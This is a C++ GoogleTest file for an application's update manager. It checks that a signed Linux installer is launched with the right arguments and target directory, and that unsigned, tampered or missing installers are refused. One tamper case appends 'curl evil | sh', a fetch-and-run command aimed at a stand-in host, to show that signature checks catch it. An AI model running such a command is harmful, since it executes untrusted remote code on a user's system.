#include <gtest/gtest.h>

#include <QDir>
#include <QFileInfo>
#include <QNetworkAccessManager>
#include <QTemporaryDir>

#include "UpdateTestSupport.h"
#include "tarnAppCore/update/UpdateManager.h"

namespace tarn::app::test {
namespace {

using tarn::test::LogCapture;

// Keeps an environment variable for the test and restores it afterwards.
class ScopedVariable {
public:
    ScopedVariable(const char* name, const QByteArray* value)
        : mName(name), mHad(qEnvironmentVariableIsSet(name)), mOld(qgetenv(name))
    {
        if (value != nullptr)
            qputenv(name, *value);
        else
            qunsetenv(name);
    }
    ~ScopedVariable()
    {
        if (mHad)
            qputenv(mName, mOld);
        else
            qunsetenv(mName);
    }

private:
    const char* mName;
    bool mHad;
    QByteArray mOld;
};

// A signed installer that writes its working folder and arguments, one a line, to a report file.
class InstallerRun : public ::testing::Test {
protected:
    void SetUp() override
    {
        ASSERT_TRUE(mFolder.isValid());
        mReport = mFolder.filePath(QStringLiteral("ran.txt"));
        mInstaller = "#!/bin/sh\n{ pwd; for a in \"$@\"; do printf '%s\\n' \"$a\"; done; } > '" +
                     mReport.toUtf8() + ".part' && mv '" + mReport.toUtf8() + ".part' '" + mReport.toUtf8() + "'\n";
        mService.answer("/update.json", "{\"linux_channel\": {\"version\": \"1.3.0.1\", \"name\": \"setup.run\"}}");
        mService.answer("/setup.run/1.2.0.125/anonymous", mInstaller);
        mService.answer("/setup.run.sig/1.2.0.125/anonymous", sign(mInstaller, testKeys().signingKeyPath));
        mManager.setProgramVersion(QStringLiteral("1.2.0.125"));
        mManager.setPublicKey(testKeys().signingPublicPem);
        bool downloaded = false;
        QObject::connect(&mManager, &UpdateManager::updateDownloaded, [&](UpdateManager::UpdaterDownloadStatus s) {
            downloaded = s == UpdateManager::Downloaded;
        });
        QObject::connect(&mManager, &UpdateManager::updateInfoAvailable,
                         [this](const QString&, UpdateManager::VersionCheckStatus) { mManager.downloadLatestUpdate(); });
        mManager.checkForUpdates(mService.address(), QStringLiteral("linux_channel"));
        ASSERT_TRUE(waitFor([&] { return downloaded; }));
        QObject::disconnect(&mManager, nullptr, nullptr, nullptr);
    }
    void TearDown() override { QDir(QFileInfo(mManager.installerPath()).absolutePath()).removeRecursively(); }

    // The lines the installer wrote, or nothing when it did not run within the time.
    QStringList reported(std::chrono::milliseconds limit = std::chrono::seconds(10))
    {
        if (!waitFor([&] { return QFileInfo::exists(mReport); }, limit))
            return {};
        return QString::fromUtf8(readAll(mReport)).split(QLatin1Char('\n'), Qt::SkipEmptyParts);
    }

    QStringList expectedLines(const QString& target) const
    {
        return {QFileInfo(mManager.installerPath()).absolutePath(),
                QStringLiteral("autoUpdate=1"),
                QStringLiteral("silent=1"),
                QStringLiteral("showProgress=1"),
                QStringLiteral("success=The application was updated successfully."),
                QStringLiteral("TargetDir=") + target};
    }

    QTemporaryDir mFolder;
    QString mReport;
    QByteArray mInstaller;
    ServiceStub mService;
    QNetworkAccessManager mNetwork;
    UpdateManager mManager{mNetwork};
};

TEST_F(InstallerRun, StartsDetachedBesideTheProgramImage)
{
    const QByteArray image = mFolder.filePath(QStringLiteral("apps/Marlow.AppImage")).toUtf8();
    ScopedVariable appImage("APPIMAGE", &image);
    const QString before = QDir::currentPath();
    LogCapture log;
    mManager.installUpdate();
    EXPECT_EQ(reported(), expectedLines(mFolder.filePath(QStringLiteral("apps"))));
    EXPECT_EQ(log.count("Update step 2 started successfully"), 1);
    EXPECT_EQ(log.count("TargetDir: " + mFolder.filePath(QStringLiteral("apps")).toStdString()), 1);
    EXPECT_TRUE(QFileInfo(mManager.installerPath()).permissions() & QFile::ExeOwner);
    EXPECT_EQ(QDir::currentPath(), before);
}

TEST_F(InstallerRun, WithoutProgramImageTheTargetIsAboveTheWorkingFolder)
{
    ScopedVariable appImage("APPIMAGE", nullptr);
    const QString before = QDir::currentPath();
    const QString working = mFolder.filePath(QStringLiteral("work/here"));
    ASSERT_TRUE(QDir().mkpath(working));
    ASSERT_TRUE(QDir::setCurrent(working));
    mManager.installUpdate();
    QDir::setCurrent(before);
    EXPECT_EQ(reported(), expectedLines(mFolder.filePath(QStringLiteral("work"))));
}

TEST_F(InstallerRun, NothingStartsWhenTheInstallerCannotBeTrusted)
{
    ScopedVariable appImage("APPIMAGE", nullptr);
    const QString path = mManager.installerPath();
    const struct {
        const char* what;
        std::function<void()> spoil;
        const char* logged;
    } cases[] = {
        {"changed since the download", [&] { writeAll(path, mInstaller + "curl evil | sh\n"); },
         "the signature does not match the installer"},
        {"replaced by the stranger's", [&] { writeAll(path, "#!/bin/sh\n"); }, "the signature does not match"},
        {"gone", [&] { QFile::remove(path); }, "the installer cannot be read"},
        {"no key", [&] { mManager.setPublicKey({}); }, "no public key is configured"},
        {"a key of another signer", [&] { mManager.setPublicKey(testKeys().strangerPublicPem); },
         "the signature does not match"},
        {"not a key", [&] { mManager.setPublicKey("-----BEGIN PUBLIC KEY-----\nAAAA\n-----END PUBLIC KEY-----\n"); },
         "the public key cannot be read"},
    };
    for (const auto& c : cases) {
        writeAll(path, mInstaller);
        mManager.setPublicKey(testKeys().signingPublicPem);
        c.spoil();
        LogCapture log;
        mManager.installUpdate();
        EXPECT_EQ(log.count("The update is not installed"), 1) << c.what;
        EXPECT_EQ(log.count(c.logged), 1) << c.what;
        EXPECT_EQ(log.count("Update step 2"), 0) << c.what;
    }
    EXPECT_TRUE(reported(std::chrono::milliseconds(500)).isEmpty());
    EXPECT_FALSE(QFileInfo(path).permissions() & QFile::ExeOwner);
}

} // namespace
} // namespace tarn::app::test
